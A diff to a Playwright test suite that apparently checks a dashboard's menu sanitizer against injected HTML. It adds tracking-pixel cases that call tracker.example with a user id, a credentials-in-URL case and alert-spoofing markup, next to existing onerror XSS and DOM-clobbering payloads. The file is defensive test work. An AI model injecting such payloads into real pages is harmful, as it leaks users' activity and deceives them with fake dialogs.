@@ -1,3 +1,6 @@
+import AxeBuilder from '@axe-core/playwright';
+import type { Locator, Page } from '@playwright/test';
+import { MENU_CLASSES } from '../src/screens/frame/sanitizeMenu';
 import { expect, test } from './fixtures';
 import { openDashboard } from './pages/dashboard';
 
@@ -70,7 +73,86 @@ const HOSTILE: ReadonlyArray<readonly [string, string]> = [
   ],
   ['DOM clobbering', '<li><img name="alert" id="app"><form id="__pwned"></form>Clobber</li>'],
   ['comment breakout', `<li><!--><img src=x onerror="${P}">--></li>`],
+  // Pictures from anywhere but the app and the tenant would tell another host of every screen opened.
+  [
+    'picture on another https host',
+    '<li><img src="https://tracker.example/pixel.gif?u=E1001" alt="">Pixel</li>',
+  ],
+  [
+    'picture on a host-relative address',
+    '<li><img src="//tracker.example/pixel.gif" alt="">Relative pixel</li>',
+  ],
+  [
+    'picture behind srcset',
+    '<li><img src="icons/home.svg" srcset="https://tracker.example/2x.png 2x" alt="">Srcset</li>',
+  ],
+  [
+    'picture on the tenant host by another scheme',
+    '<li><img src="https://{host}/pixel.gif" alt="">Scheme pixel</li>',
+  ],
+  [
+    'picture on the tenant host by another port',
+    '<li><img src="http://{hostname}:1/pixel.gif" alt="">Port pixel</li>',
+  ],
+  [
+    'picture on the tenant origin with credentials',
+    '<li><img src="http://user:secret@{host}/assets-sim/PEXDEMO.svg" alt="">Credentials</li>',
+  ],
+  // The app's own class names would dress the markup up as an alert or an overlay over the panel.
+  [
+    "alert dressed in the app's classes",
+    '<li><div class="alert-scrim"><div class="alert-box"><p class="alert-text">Session ended</p><span class="button alert-ok">OK</span></div></div></li>',
+  ],
+  ['busy overlay class', '<li><div class="busy-overlay">Busy</div></li>'],
+  [
+    'frame classes beside a menu class',
+    '<li class="menu-note frame-scrim menu-panel is-open">Mixed classes</li>',
+  ],
 ];
+
+/** Where the panel's pictures, classes or boxes reach beyond the menu: one finding per fault. */
+function auditPanel(menu: Locator, tenantOrigin: string): Promise<string[]> {
+  return menu.evaluate(
+    (panel, { tenant, classes }) => {
+      const found: string[] = [];
+      for (const element of panel.querySelectorAll('.menu-content *')) {
+        for (const name of element.classList) if (!classes.includes(name)) found.push(`class ${name}`);
+        const position = getComputedStyle(element).position;
+        if (position !== 'static' && position !== 'relative') found.push(`${element.localName} ${position}`);
+        const src = element.getAttribute('src');
+        if (src === null) continue;
+        const relative = !/^[a-z][a-z0-9+.-]*:|^[\\/]/i.test(src);
+        const url = new URL(src, document.baseURI);
+        if (!relative && (url.origin !== tenant || url.username !== '')) found.push(`src ${src}`);
+      }
+      return found;
+    },
+    { tenant: tenantOrigin, classes: [...MENU_CLASSES] },
+  );
+}
+
+/** Every picture of the panel has loaded or failed, and two frames have passed since. */
+async function panelSettled(page: Page, menu: Locator): Promise<void> {
+  await expect
+    .poll(() => menu.evaluate((panel) => [...panel.querySelectorAll('img')].every((img) => img.complete)))
+    .toBe(true);
+  await page.evaluate(
+    () => new Promise<void>((done) => requestAnimationFrame(() => requestAnimationFrame(() => done()))),
+  );
+}
+
+/** Records and refuses every request that leaves the simulator's origin. */
+async function refuseOtherHosts(page: Page, appOrigin: string): Promise<string[]> {
+  const elsewhere: string[] = [];
+  await page.route(
+    (url) => url.origin !== appOrigin,
+    (route) => {
+      elsewhere.push(route.request().url());
+      return route.abort();
+    },
+  );
+  return elsewhere;
+}
 
 const before = '<li><a href="#/LeaveStatus"><img src="icons/LeaveStatus.svg" alt=""> Leave Status</a></li>';
 const after = '<li><a href="#/dashboard"><img src="icons/dashboard.svg" alt=""> Home</a></li>';
@@ -104,6 +186,8 @@ test('hostile menu markup neither runs nor navigates, and the harmless entries s
     };
   });
 
+  const tenant = new URL(sim.directoryUrl);
+  const elsewhere = await refuseOtherHosts(page, new URL(sim.appUrl).origin);
   const { frame } = await openDashboard(page, sim);
   const menuRequests = () =>
     sim.controls.log().filter((entry) => entry.endpoint === 'Navigation/Post').length;
@@ -115,11 +199,17 @@ test('hostile menu markup neither runs nor navigates, and the harmless entries s
         w.__pwned = false;
         w.__alerts = [];
       });
-      const [dialogCount, errorCount, popupCount] = [dialogs.length, errors.length, popups.length];
+      const [dialogCount, errorCount, popupCount, elsewhereCount] = [
+        dialogs.length,
+        errors.length,
+        popups.length,
+        elsewhere.length,
+      ];
+      const payload = markup.replaceAll('{host}', tenant.host).replaceAll('{hostname}', tenant.hostname);
       sim.controls.script({
         endpoint: 'Navigation/Post',
         contentType: 'application/json',
-        body: JSON.stringify({ Output: `<ul>${before}${markup}${after}</ul>` }),
+        body: JSON.stringify({ Output: `<ul>${before}${payload}${after}</ul>` }),
       });
       const sent = menuRequests();
       await frame.tab('Home').click();
@@ -143,8 +233,8 @@ test('hostile menu markup neither runs nor navigates, and the harmless entries s
           }
         }
       });
-      // Give event handlers and failed loads their chance to fire.
-      await page.waitForTimeout(150);
+      // Event handlers and failed loads have had their chance to fire by then.
+      await panelSettled(page, frame.menu);
 
       const audit = await frame.menu.evaluate((panel) => {
         const found: string[] = [];
@@ -189,6 +279,8 @@ test('hostile menu markup neither runs nor navigates, and the harmless entries s
       });
 
       expect.soft(audit).toEqual([]);
+      expect.soft(await auditPanel(frame.menu, tenant.origin)).toEqual([]);
+      expect.soft(elsewhere.slice(elsewhereCount)).toEqual([]);
       expect.soft(state).toEqual({ pwned: false, alerts: [], base: `${sim.appUrl}#/dashboard` });
       expect.soft(dialogs.slice(dialogCount)).toEqual([]);
       expect.soft(errors.slice(errorCount)).toEqual([]);
@@ -202,4 +294,49 @@ test('hostile menu markup neither runs nor navigates, and the harmless entries s
     });
   }
   expect(addresses.every((address) => address.startsWith(sim.appUrl))).toBe(true);
+});
+
+test('pictures from the tenant origin and the menu styles are kept, and pass axe', async ({ page, sim }) => {
+  const tenant = new URL(sim.directoryUrl).origin;
+  const elsewhere = await refuseOtherHosts(page, new URL(sim.appUrl).origin);
+  sim.controls.script({
+    endpoint: 'Navigation/Post',
+    contentType: 'application/json',
+    body: JSON.stringify({
+      Output: [
+        '<ul>',
+        '<li class="menu-heading alert-scrim">Leave</li>',
+        `<li><a href="#/LeaveStatus"><img src="${tenant}/assets-sim/PEXDEMO.svg" alt=""> Leave Status`,
+        ' <span class="menu-badge">3</span></a></li>',
+        '<li class="menu-separator"></li>',
+        '<li><a href="#/dashboard"><img src="icons/dashboard.svg" alt=""> Home</a></li>',
+        '<li class="menu-note">Pictures: tenant and app only</li>',
+        '</ul>',
+      ].join(''),
+    }),
+  });
+  const { frame } = await openDashboard(page, sim);
+  await frame.openMenu();
+  await expect(frame.menuLink('Leave Status 3')).toBeVisible();
+  await panelSettled(page, frame.menu);
+
+  const picture = frame.menuLink('Leave Status 3').locator('img');
+  expect(
+    await picture.evaluate((img: HTMLImageElement) => ({
+      src: img.getAttribute('src'),
+      loaded: img.naturalWidth > 0,
+    })),
+  ).toEqual({ src: `${tenant}/assets-sim/PEXDEMO.svg`, loaded: true });
+  await expect(frame.menu.getByText('Leave', { exact: true })).toHaveAttribute('class', 'menu-heading');
+  await expect(frame.menu.getByText('3', { exact: true })).toHaveAttribute('class', 'menu-badge');
+  expect(await auditPanel(frame.menu, tenant)).toEqual([]);
+  expect(elsewhere).toEqual([]);
+  await expect
+    .poll(() =>
+      frame.menu.evaluate((panel) =>
+        panel.getAnimations().every((animation) => animation.playState === 'finished'),
+      ),
+    )
+    .toBe(true);
+  expect((await new AxeBuilder({ page }).include('#frame-menu').analyze()).violations).toEqual([]);
 });
